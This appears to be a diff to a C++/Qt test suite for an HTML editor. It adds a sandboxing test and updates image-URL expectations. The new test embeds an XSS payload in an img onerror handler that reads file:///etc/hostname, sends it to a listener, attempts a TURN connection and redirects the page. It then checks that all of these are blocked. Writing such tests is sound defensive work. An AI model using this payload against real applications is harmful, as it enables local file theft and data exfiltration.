@@ -6,15 +6,22 @@
 #include <QAction>
 #include <QComboBox>
 #include <QDir>
+#include <QEventLoop>
+#include <QHostAddress>
 #include <QImage>
 #include <QLineEdit>
 #include <QMenu>
 #include <QPushButton>
 #include <QSpinBox>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTimer>
+#include <fstream>
 
 #include "lib/NovixWebFolders.h"
 #include "lib/htmleditor/IEHTMLEditImageUnit.h"
 #include "lib/htmleditor/IEHTMLEditTableUnit.h"
+#include "lib/ui/IEFrameProfile.h"
 #include "tests/lib/htmleditor/HTMLEditorTestSupport.h"
 
 namespace {
@@ -45,6 +52,55 @@ class EditorTest : public ::testing::Test {
   MessageRecorder Messages;
 };
 
+// A text from a test written elsewhere shows its pictures from the document root and reaches
+// nothing else: no local file, no host.
+TEST_F(EditorTest, ATextReachesNothingButTheDocumentRoot) {
+  QDir().mkpath(QString::fromStdString(ImageFolderPath()));
+  std::ofstream(ImageFolderPath() + "p.svg")
+      << "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'/>";
+  QTcpServer listener;
+  ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
+  int connections = 0;
+  QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+    while (QTcpSocket* socket = listener.nextPendingConnection()) {
+      ++connections;
+      socket->abort();
+    }
+  });
+  const std::string host = "http://127.0.0.1:" + std::to_string(listener.serverPort());
+  std::string text =
+      "<p>x</p><img id=\"p\" src=\"" + ImageFolder +
+      "p.svg\"><img src=\"x\" onerror=\"window.got = 'waiting';"
+      " fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
+      ".then(function (t) { window.got = t; fetch('" +
+      host + "/?' + t); }, function () { window.got = 'refused'; });" +
+      " try { var c = new RTCPeerConnection({iceServers: [{urls: 'turn:" + host.substr(7) +
+      "?transport=tcp', username: 'u', credential: 'c'}]});"
+      " c.createDataChannel('d');"
+      " c.createOffer().then(function (o) { c.setLocalDescription(o); }); }"
+      " catch (e) {} location.href = '" +
+      host + "/away';\">";
+  WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
+    const auto poll = [&](const QString& script, const QString& wanted) {
+      for (int i = 0; i < 500 && Script(form, script) != wanted; ++i) {
+        QEventLoop loop;
+        QTimer::singleShot(20, &loop, &QEventLoop::quit);
+        loop.exec();
+      }
+      return Script(form, script);
+    };
+    EXPECT_EQ(poll("String(window.got)", "refused"), "refused");
+    EXPECT_EQ(poll("String(document.getElementById('p').naturalWidth)", "7"), "7");
+    // Time for a connection that would be made, before the listener is asked.
+    QEventLoop idle;
+    QTimer::singleShot(1500, &idle, &QEventLoop::quit);
+    idle.exec();
+    form->CancelButton->click();
+  });
+  EXPECT_FALSE(EditHTMLText(text));
+  EXPECT_EQ(connections, 0);
+}
+
 TEST_F(EditorTest, SavesFormattingTablesAndImagesAsBodyTextWithRelativeImages) {
   std::string text =
       "<html><head><title>T</title><style>p{color:red}</style></head>"
@@ -70,9 +126,9 @@ TEST_F(EditorTest, SavesFormattingTablesAndImagesAsBodyTextWithRelativeImages) {
     ASSERT_EQ(sizes.size(), 7);
     EXPECT_EQ(sizes[0]->text(), "xx-small");
     EXPECT_EQ(sizes[6]->data().toInt(), 7);
-    // While editing, images are absolute file URLs under the document root.
+    // While editing, images are absolute addresses under the frame's document root.
     EXPECT_EQ(Script(form, "document.images[0].getAttribute('src')").toStdString(),
-              DocumentRootURL() + "TestData/images/a.jpg");
+              IEFrameProfile::DocumentRootFrameURL() + "TestData/images/a.jpg");
     EXPECT_EQ(Script(form, "document.head.innerHTML"), "");
     EXPECT_EQ(Script(form,
                      "(function () { const t = document.querySelector('p').firstChild;"
@@ -205,7 +261,7 @@ TEST_F(EditorTest, PropertiesEditTheRightClickedTableAndCancelKeepsTheText) {
                      " i.getAttribute('height'), i.getAttribute('alt'),"
                      " i.getAttribute('align')].join(','); })()")
                   .toStdString(),
-              ImageFolderURL() + "p.png,30,,B,center");
+              IEFrameProfile::ImageFolderFrameURL() + "p.png,30,,B,center");
     form->CancelButton->click();
   });
   EXPECT_FALSE(EditHTMLText(text));
